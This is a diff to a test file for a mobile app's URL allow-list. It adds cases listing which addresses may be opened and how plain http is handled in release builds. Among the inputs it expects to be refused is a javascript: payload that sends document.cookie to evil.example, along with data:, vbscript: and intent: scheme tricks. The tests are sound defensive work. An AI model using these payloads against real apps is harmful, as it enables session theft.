@@ -1,5 +1,6 @@
 import { Linking } from 'react-native';
-import { RecordingLauncher, createPlatformLauncher, isAllowedUrl, openUrl, setLauncherBackend } from './launcher';
+import { config, overrideConfig } from '../config';
+import { RecordingLauncher, createPlatformLauncher, isAllowedUrl, isDevelopmentBuild, openUrl, setLauncherBackend } from './launcher';
 import { setLogSink } from './log';
 
 describe('which addresses may be opened', () => {
@@ -39,9 +40,61 @@ describe('which addresses may be opened', () => {
     ['https://kasbuku.id\\@evil.example', 'backslash'],
     ['https://kasbuku.id/\nx', 'control character'],
     ['mailto:', 'empty mail address'],
+    ['market:', 'empty store address'],
     ['//kasbuku.id', 'no scheme'],
   ])('refuses %s (%s)', (url) => {
     expect(isAllowedUrl(url)).toBe(false);
+  });
+});
+
+describe('each kind of address the app opens', () => {
+  // Where the address comes from decides nothing: each is checked by its scheme alone.
+  it.each([
+    ['update package from the status answer', 'https://kasbuku.example/download/apk?v=1.5.7', true],
+    ['update package over plain http to the internet', 'http://kasbuku.example/download/apk', false],
+    ['update package as a file on the device', 'file:///sdcard/Download/kasbuku.apk', false],
+    ['signed-in web session', 'https://kasbuku.example/web-session/AbC_123-xyz', true],
+    ['web session turned into script', 'javascript:fetch("https://evil.example/?"+document.cookie)', false],
+    ['store page in the store app', 'market://details?id=id.kasbuku.mobile', true],
+    ['store page on the web', 'https://play.google.com/store/apps/details?id=id.kasbuku.mobile', true],
+    ['store page as an Android intent', 'intent://details?id=x#Intent;scheme=market;end', false],
+    ['support address', 'mailto:support@kasbuku.local?subject=Bantuan', true],
+    ['link in a notification', 'data:text/html;base64,PHNjcmlwdD4=', false],
+    ['link in an assistant reply', 'vbscript:msgbox(1)', false],
+    ['link with a scheme in other letter case', 'JaVaScRiPt:alert(1)', false],
+  ])('%s: %s opened %p', (_source, url, allowed) => {
+    expect(isAllowedUrl(url)).toBe(allowed);
+  });
+});
+
+describe('plain http in a release build', () => {
+  const origin = config.serviceOrigin;
+  const dev = (global as { __DEV__?: boolean }).__DEV__;
+  beforeEach(() => {
+    (global as { __DEV__?: boolean }).__DEV__ = false;
+    overrideConfig({ serviceOrigin: 'https://kasbuku.example' });
+  });
+  afterEach(() => {
+    (global as { __DEV__?: boolean }).__DEV__ = dev;
+    overrideConfig({ serviceOrigin: origin });
+  });
+
+  it('is not a development build', () => {
+    expect(isDevelopmentBuild()).toBe(false);
+  });
+
+  it.each(['http://127.0.0.1:8787/download/apk', 'http://localhost/', 'http://[::1]:8787/'])('refuses even the loopback address %s', (url) => {
+    expect(isAllowedUrl(url)).toBe(false);
+  });
+
+  it.each(['https://kasbuku.example/lupa-password', 'mailto:support@kasbuku.local', 'market://details?id=id.kasbuku.mobile'])('still opens %s', (url) => {
+    expect(isAllowedUrl(url)).toBe(true);
+  });
+
+  it('a build made for a local stand-in (plain http origin) counts as development', () => {
+    overrideConfig({ serviceOrigin: 'http://127.0.0.1:18787' });
+    expect(isDevelopmentBuild()).toBe(true);
+    expect(isAllowedUrl('http://127.0.0.1:18787/lupa-password')).toBe(true);
   });
 });
 
